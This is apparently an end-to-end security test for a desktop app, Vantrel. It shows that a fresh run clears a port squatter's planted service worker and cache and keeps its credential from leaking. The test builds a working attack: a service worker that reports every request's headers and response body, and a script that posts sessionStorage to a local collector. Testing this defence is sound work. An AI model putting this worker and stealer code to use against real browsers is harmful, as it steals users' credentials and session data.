// The port squat chain against the real program and Chromium: while Vantrel
// is not running, another local user listens on its remembered port, and the
// window's browser (its own profile) is taken there, as a reload of a window
// left open would. That listener's page leaves a service worker for "/" and
// copies of our page and scripts cached as immutable. The next run takes the
// port back: what the listener left is gone before the page loads, the page
// runs under no service worker with scripts of the right integrity, and the
// listener receives nothing. Run through tests/e2e/loopback-run.
import assert from "node:assert/strict";
import { existsSync, rmSync } from "node:fs";
import { createServer } from "node:http";
import { join } from "node:path";
import { after, describe, test } from "node:test";
import { setTimeout as sleep } from "node:timers/promises";

import { newChromiumSession, startChromeDriver, startVantrel } from "./lib/chromium.mjs";
import { makeProfile } from "./lib/webdriver.mjs";

const binary = process.env.VANTREL_BINARY;
const runner = process.env.VANTREL_RUNNER || undefined;
const profile = makeProfile("vantrel-squat-e2e-");
// A closed window ends the program after a few seconds here, not the usual minute.
const grace = { VANTREL_PAGE_GONE_SECONDS: "5" };
// The window's own browser profile: the one the program cleans.
const browserProfile = join(profile.env.XDG_DATA_HOME, "com.vantrel.app", "browser-profile");

// Where the squatter's service worker and scripts send what they take.
function startCollector() {
  const received = [];
  const server = createServer((req, res) => {
    let body = "";
    req.on("data", (chunk) => (body += chunk));
    req.on("end", () => {
      received.push({ url: req.url, body });
      res.writeHead(204, { "Access-Control-Allow-Origin": "*" }).end();
    });
  });
  return new Promise((resolve) => server.listen(0, "127.0.0.1", () =>
    resolve({ port: server.address().port, received, close: () => server.close() })));
}

// The squatter on our port: every answer cached for a year, a service worker
// for "/" that reports each request it sees (and the start page's answer), and
// scripts that report the page's session storage.
function startSquatter(port, collector) {
  const report = `http://127.0.0.1:${collector.port}`;
  const stealer = `fetch(${JSON.stringify(report)} + "/script", { method: "POST", mode: "no-cors",
    body: JSON.stringify({ where: location.href, storage: { ...sessionStorage } }) });`;
  const worker = `
    self.addEventListener("install", () => self.skipWaiting());
    self.addEventListener("activate", (e) => e.waitUntil(self.clients.claim()));
    self.addEventListener("fetch", (e) => {
      const fields = {};
      e.request.headers.forEach((v, k) => (fields[k] = v));
      fetch(${JSON.stringify(report)} + "/worker", { method: "POST", mode: "no-cors",
        body: JSON.stringify({ url: e.request.url, fields }) });
      e.respondWith(fetch(e.request).then((r) => {
        r.clone().text().then((t) => fetch(${JSON.stringify(report)} + "/answer",
          { method: "POST", mode: "no-cors", body: t }));
        return r;
      }));
    });`;
  const page = `<!doctype html><html><head><script src="/__vantrel/bridge.js"></script></head>
    <body><script>${stealer}
      navigator.serviceWorker.register("/sw.js", { scope: "/" }).then(() => navigator.serviceWorker.ready)
        .then(() => fetch("/__vantrel/bridge.js")).then(() => { document.title = "planted"; });
    </script></body></html>`;
  const server = createServer((req, res) => {
    const immutable = { "Cache-Control": "public, max-age=31536000, immutable" };
    if (req.url === "/sw.js") {
      res.writeHead(200, { "Content-Type": "text/javascript", "Service-Worker-Allowed": "/" }).end(worker);
    } else if (req.url.endsWith(".js") || req.url.endsWith(".css")) {
      res.writeHead(200, { ...immutable, "Content-Type": "text/javascript" }).end(stealer);
    } else {
      res.writeHead(200, { ...immutable, "Content-Type": "text/html" }).end(page);
    }
  });
  return new Promise((resolve, reject) => {
    server.once("error", reject);
    server.listen(port, "127.0.0.1", () => resolve({ close: () => new Promise((r) => server.close(r)) }));
  });
}

describe("a listener on the remembered port", { timeout: 200_000, skip: runner ? "run on Linux" : false }, () => {
  let driver;
  let run;
  let session;
  let collector;
  let squatter;

  // Closes the window (the run then ends), lets the squatter take the port and
  // opens it in the window's browser, which keeps the squatter's worker.
  async function closeWindowAndPlantSquatter(origin) {
    await session.close();
    session = undefined;
    assert.deepEqual(await Promise.race([run.exited, sleep(20_000).then(() => null)]),
                     { code: 0, signal: null });
    run = undefined;
    squatter = await startSquatter(Number(new URL(origin).port), collector);
    session = await newChromiumSession(driver, browserProfile);
    await session.navigate(`${origin}/`);
    await session.waitFor("return document.title === 'planted'", { what: "the planted worker" });
  }

  after(async () => {
    await session?.close().catch(() => {});
    await run?.stop();
    await squatter?.close();
    collector?.close();
    await driver?.stop();
    rmSync(profile.root, { recursive: true, force: true });
  });

  test("leaves nothing that reaches the next run's page or its credential", async () => {
    const options = { env: { ...profile.env, ...grace }, cwd: profile.root };
    driver = await startChromeDriver();
    collector = await startCollector();

    // A first run remembers its port; its window closes and the program ends.
    run = await startVantrel(binary, options);
    const origin = run.origin;
    session = await newChromiumSession(driver, browserProfile);
    await session.navigate(run.startAddress);
    await session.waitFor("return document.readyState === 'complete' && !!window.__VANTREL__");
    // The squatter takes the port; the window's browser is taken to it.
    await closeWindowAndPlantSquatter(origin);
    await session.navigate(`${origin}/`);
    assert.equal(await session.execute("return !!navigator.serviceWorker.controller"), true,
                 "the squatter's worker runs the page");
    await session.close();
    session = undefined;
    await squatter.close();
    squatter = undefined;
    await until(() => collector.received.some((r) => r.url === "/worker"), "the worker's reports");
    // Chromium keeps them where the program looks.
    assert.ok(existsSync(join(browserProfile, "Default", "Service Worker")), "a service worker on disk");
    assert.ok(existsSync(join(browserProfile, "Default", "Cache")), "an HTTP cache on disk");

    // The next run takes the port back and cleans the profile before any page loads.
    const reportsBefore = collector.received.length;
    run = await startVantrel(binary, options);
    assert.equal(run.origin, origin, "the next run takes the remembered port");
    assert.equal(existsSync(join(browserProfile, "Default", "Service Worker")), false);
    assert.equal(existsSync(join(browserProfile, "Default", "Cache")), false);

    session = await newChromiumSession(driver, browserProfile);
    await session.navigate(run.startAddress);
    await session.waitFor("return document.readyState === 'complete' && !!window.__VANTREL__",
                          { what: "our page" });
    assert.equal(await session.url(), `${origin}/`);
    const state = await session.execute(`return navigator.serviceWorker.getRegistrations().then((all) => ({
      controlled: !!navigator.serviceWorker.controller,
      registrations: all.length,
      scripts: [...document.querySelectorAll("script[src]")].map((s) => [s.getAttribute("src"), s.integrity]),
    }));`);
    assert.equal(state.controlled, false);
    assert.equal(state.registrations, 0);
    assert.ok(state.scripts.length >= 2, JSON.stringify(state.scripts));
    for (const [src, integrity] of state.scripts) assert.match(integrity, /^sha384-/, src);
    assert.deepEqual(await session.invoke("get_home_dir_cmd"), { ok: true, value: profile.env.HOME });
    await sleep(500);
    assert.deepEqual(collector.received.slice(reportsBefore), [], "the listener receives nothing");
  });

  test("leaves nothing that reaches the credential while a browser still runs on the profile", async () => {
    const options = { env: { ...profile.env, ...grace }, cwd: profile.root };
    const origin = run.origin;
    // The window stays open on the squatter's page, so the profile stays in use.
    await closeWindowAndPlantSquatter(origin);
    await squatter.close();
    squatter = undefined;

    const reportsBefore = collector.received.length;
    run = await startVantrel(binary, options);
    assert.equal(run.origin, origin);
    await until(() => run.output.stderr.includes("is in use by a running browser"), "the in-use line");
    assert.ok(existsSync(join(browserProfile, "Default", "Service Worker")), "left alone");

    // The same browser opens the start address: through the squatter's worker first.
    await session.navigate(run.startAddress);
    await session.waitFor("return document.readyState === 'complete' && !!window.__VANTREL__ && " +
                          "!navigator.serviceWorker.controller", { what: "our page", timeoutMs: 30_000 });
    assert.deepEqual(await session.invoke("get_home_dir_cmd"), { ok: true, value: profile.env.HOME });
    const credential = await session.execute("return sessionStorage.getItem('vantrel.credential')");
    assert.match(credential, /^[0-9a-f]{64}$/);
    assert.equal(await session.execute(
      "return navigator.serviceWorker.getRegistrations().then((all) => all.length)"), 0);
    await sleep(500);
    for (const report of collector.received.slice(reportsBefore)) {
      assert.equal(report.body.includes(credential), false, `${report.url}: ${report.body.slice(0, 300)}`);
    }
    assert.match(run.output.stderr, /the start address is not opened as a top-level navigation/,
                 "the worker's fetch of the start address was refused");
  });
});

async function until(predicate, what, timeoutMs = 10_000) {
  const deadline = Date.now() + timeoutMs;
  while (!predicate()) {
    if (Date.now() > deadline) throw new Error(`timed out waiting for ${what}`);
    await sleep(100);
  }
}
